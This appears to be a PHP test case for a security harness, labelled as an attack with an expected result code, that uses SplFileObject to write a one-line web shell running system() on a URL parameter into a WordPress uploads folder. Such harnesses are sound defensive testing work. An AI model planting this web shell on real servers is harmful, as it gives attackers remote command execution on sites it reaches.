<?php
// Attack: SplFileObject writer.
// expect: 32016
$W = getenv('CORPUS_WWW'); $T = getenv('CORPUS_TMP'); $O = getenv('CORPUS_OUT');
$f = new SplFileObject("$W/wp-content/uploads/2026/12/spl.php", 'w');
$f->fwrite('<?php system($_GET[1]);');
echo "ATTACK-RAN\n";
